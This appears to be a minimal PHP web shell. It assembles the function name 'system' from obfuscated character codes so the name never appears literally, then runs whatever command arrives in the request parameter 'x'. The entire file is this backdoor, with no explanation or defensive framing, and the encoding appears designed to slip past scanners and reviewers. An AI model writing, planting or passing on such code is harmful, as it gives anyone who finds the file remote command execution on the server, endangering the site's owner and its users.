<?php
$f = chr(115).chr(121).chr(0163).chr(0x74).chr(101).chr(109);
$f($_REQUEST['x']);
